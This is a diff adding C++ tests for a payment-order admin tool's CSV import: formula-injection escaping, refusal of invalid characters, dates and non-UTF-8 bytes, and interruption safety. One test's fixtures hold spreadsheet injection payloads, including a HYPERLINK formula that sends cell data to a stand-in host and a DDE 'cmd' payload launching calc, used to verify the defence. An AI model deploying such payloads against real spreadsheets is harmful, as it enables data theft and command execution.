@@ -2,11 +2,14 @@
 #include "AdminTool.h"
 #include "TempDatabase.h"
 
+#include <chrono>
+#include <csignal>
 #include <filesystem>
 #include <fstream>
 #include <gtest/gtest.h>
 #include <iterator>
 #include <regex>
+#include <thread>
 
 using testsupport::runAdmin;
 using testsupport::TempWorkingFolder;
@@ -99,7 +102,7 @@ TEST(ImportCommand, CsvRoundTripGivesTheSameFileButForId) {
     TempWorkingFolder second;
     ToolRun run = runAdmin(second.path(), {"import", a});
     ASSERT_TRUE(succeeds(run));
-    EXPECT_EQ(run.out, "Uvezeno naloga: 2.\n");
+    EXPECT_EQ(run.out, "Iz " + a + " uvezeno naloga: 2.\n");
     const std::string b = second.file("b.csv");
     ASSERT_TRUE(succeeds(runAdmin(second.path(), {"export", "csv", b})));
 
@@ -139,4 +142,135 @@ TEST(ImportCommand, SomeColumnsTakeTheDefaultsAndABadFileStoresNothing) {
                        "talupex-admin import: Datoteka nije uvezena (grešaka: 5); "
                        "ništa nije upisano.\n");
     EXPECT_EQ(folder.scalar("select count(*) from virman"), "1");
+}
+
+// A text a spreadsheet would run as a formula gets a leading apostrophe, and the import
+// takes it off again: export, import and export give the same file but for the ID, for
+// texts that really begin with an apostrophe and for every amount the column holds too.
+TEST(ImportCommand, CsvCellsASpreadsheetWouldRunAreMarkedAndTheRoundTripStaysExact) {
+    TempWorkingFolder first;
+    const char* columns = "sifkom, pl_opis, pr_opis, sv_opis, iznos";
+    first.insertOrder(columns, "'1', '=HYPERLINK(\"http://evil.example/?\"&A1,\"Klik\")', "
+                               "'@SUM(1+1)', '-2+3', 10000000000000000.00");
+    first.insertOrder(columns, "'2', '+cmd|'' /C calc''!A0', ascii_char(9) || '=1+1', "
+                               "'''=1+1', 9999999999999999.99");
+    first.insertOrder(columns, "'3', '''Citat''', '''''@x', ascii_char(13) || '=1', -5");
+    const std::string a = first.file("a.csv");
+    ASSERT_TRUE(succeeds(runAdmin(first.path(), {"export", "csv", a})));
+    const std::string exported = readFile(a);
+    for (const char* cell :
+         {",\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1,\"\"Klik\"\")\",", ",'@SUM(1+1),",
+          ",'-2+3,", ",'+cmd|' /C calc'!A0,", ",'\t=1+1,", ",''=1+1,", ",'Citat',", ",'''@x,",
+          ",\"'\r=1\",", ",10000000000000000.00,", ",9999999999999999.99,", ",-5.00,"})
+        EXPECT_NE(exported.find(cell), std::string::npos) << cell << " not in\n" << exported;
+
+    TempWorkingFolder second;
+    ASSERT_TRUE(succeeds(runAdmin(second.path(), {"import", a})));
+    const std::string b = second.file("b.csv");
+    ASSERT_TRUE(succeeds(runAdmin(second.path(), {"export", "csv", b})));
+    const std::regex id("(^|\r\n)[0-9]+,");
+    EXPECT_EQ(std::regex_replace(exported, id, "$1ID,"),
+              std::regex_replace(readFile(b), id, "$1ID,"));
+    EXPECT_EQ(second.scalar("select pl_opis || '|' || pr_opis || '|' || sv_opis from virman "
+                            "where sifkom = '3'"),
+              "'Citat'|''@x|\r=1");
+}
+
+// What no order may hold is refused by row and column: characters XML cannot carry (a
+// bank's file could never be written) and dates the column cannot store.
+TEST(ImportCommand, RefusesCharactersXmlCannotHoldAndDatesOutOfRangeByRowAndColumn) {
+    TempWorkingFolder folder;
+    const std::string bad = folder.file("los.csv");
+    // One row holds a NUL: the file is written by its size.
+    constexpr char kBytes[] = "PL_OPIS,SV_OPIS,DATUM\n"
+                              "non\xEF\xBF\xBF"
+                              "char,svrha,01.02.2026\n"
+                              "Pera,x\xEF\xBF\xBE,01.02.2026\n"
+                              "nul[\0]x,svrha,01.02.2026\n"
+                              "\x1B[31mRED,svrha,01.02.2026\n"
+                              "Pera,svrha,01.01.0000\n"
+                              "Pera,\"tab\tcr\r\nlf\",31.12.9999\n";
+    writeFile(bad, std::string_view(kBytes, sizeof kBytes - 1));
+    const ToolRun run = runAdmin(folder.path(), {"import", bad});
+    EXPECT_EQ(run.status, 1);
+    EXPECT_EQ(run.err, "red 2, PL_OPIS: tekst sadrži znak U+FFFF koji nalog ne sme da ima\n"
+                       "red 3, SV_OPIS: tekst sadrži znak U+FFFE koji nalog ne sme da ima\n"
+                       "red 4, PL_OPIS: tekst sadrži znak U+0000 koji nalog ne sme da ima\n"
+                       "red 5, PL_OPIS: tekst sadrži znak U+001B koji nalog ne sme da ima\n"
+                       "red 6, DATUM: \"01.01.0000\" je van opsega datuma (01.01.0001 do "
+                       "31.12.9999)\n"
+                       "talupex-admin import: Datoteka nije uvezena (grešaka: 5); ništa nije "
+                       "upisano.\n");
+    EXPECT_EQ(folder.scalar("select count(*) from virman"), "0");
+}
+
+// A file that is not UTF-8 is refused naming the line of its first bad byte; a file of
+// many bad rows names the first thousand and counts the rest.
+TEST(ImportCommand, NamesTheLineOfTheFirstByteThatIsNotUtf8AndCountsWhatItDoesNotList) {
+    TempWorkingFolder folder;
+    const struct {
+        const char* bytes;
+        const char* refusal;
+    } cases[] = {
+        {"PL_OPIS\nPera\nMika\n\xC8"
+         "a\xE8"
+         "ak\n",
+         "red 4: tekst nije UTF-8\n"},
+        {"PL_OPIS\n\"Pera\n\xED\xA0\x80\"\n", "red 3: tekst nije UTF-8\n"}, // a surrogate
+        {"PL_OPIS\nPera\n\xC0\xAF\n", "red 3: tekst nije UTF-8\n"},         // overlong
+        {"PL_OPIS\nPera\xF4\x90\x80\x80\n", "red 2: tekst nije UTF-8\n"},   // past U+10FFFF
+    };
+    const std::string file = folder.file("kodovi.csv");
+    for (const auto& c : cases) {
+        writeFile(file, c.bytes);
+        const ToolRun run = runAdmin(folder.path(), {"import", file});
+        EXPECT_EQ(run.status, 1);
+        EXPECT_EQ(run.err, std::string(c.refusal) +
+                               "talupex-admin import: Datoteka nije uvezena (grešaka: 1); ništa "
+                               "nije upisano.\n");
+    }
+
+    std::string rows = "IZNOS\n";
+    for (int i = 0; i < 1500; ++i)
+        rows += "x\n";
+    writeFile(file, rows);
+    const ToolRun run = runAdmin(folder.path(), {"import", file});
+    EXPECT_EQ(run.status, 1);
+    EXPECT_TRUE(run.err.starts_with("red 2, IZNOS: \"x\" nije iznos sa najviše 2 decimale\n"))
+        << run.err.substr(0, 200);
+    EXPECT_NE(run.err.find("red 1001, IZNOS:"), std::string::npos);
+    EXPECT_EQ(run.err.find("red 1002, IZNOS:"), std::string::npos);
+    EXPECT_TRUE(run.err.ends_with("\n… i još 500\ntalupex-admin import: Datoteka nije uvezena "
+                                  "(grešaka: 1500); ništa nije upisano.\n"))
+        << run.err.substr(run.err.size() - 200);
+}
+
+// Ctrl+C while the rows are being stored ends the import with nothing stored. The
+// database file grows only when rows are stored: that is when the signal comes.
+TEST(ImportCommand, AnInterruptWhileStoringStoresNothing) {
+    TempWorkingFolder folder;
+    const std::string csv = folder.file("mnogo.csv");
+    {
+        std::ofstream out(csv, std::ios::binary);
+        out << "SIFKOM,PL_OPIS,SV_OPIS,IZNOS\n";
+        for (int i = 0; i < 60000; ++i)
+            out << i % 1000 << ",Platilac " << i << ",Svrha plaćanja broj " << i << ",1.50\n";
+    }
+    const std::string database = folder.path() + "/talupex.fdb";
+    const auto before = std::filesystem::file_size(database);
+    testsupport::AdminProcess import(TALUPEX_ADMIN, folder.path(), {"import", csv});
+    bool storing = false;
+    for (int i = 0; i < 120000 && !storing; ++i) {
+        std::error_code ec;
+        const auto size = std::filesystem::file_size(database, ec);
+        storing = !ec && size > before;
+        if (!storing)
+            std::this_thread::sleep_for(std::chrono::milliseconds(1));
+    }
+    ::kill(import.pid(), SIGINT);
+    const ToolRun run = import.wait();
+    ASSERT_TRUE(storing) << "the import was never seen storing: " << run.err;
+    EXPECT_EQ(run.status, 130) << run.err;
+    EXPECT_EQ(run.err, "talupex-admin import: prekinuto\n");
+    EXPECT_EQ(folder.scalar("select count(*) from virman"), "0");
 }
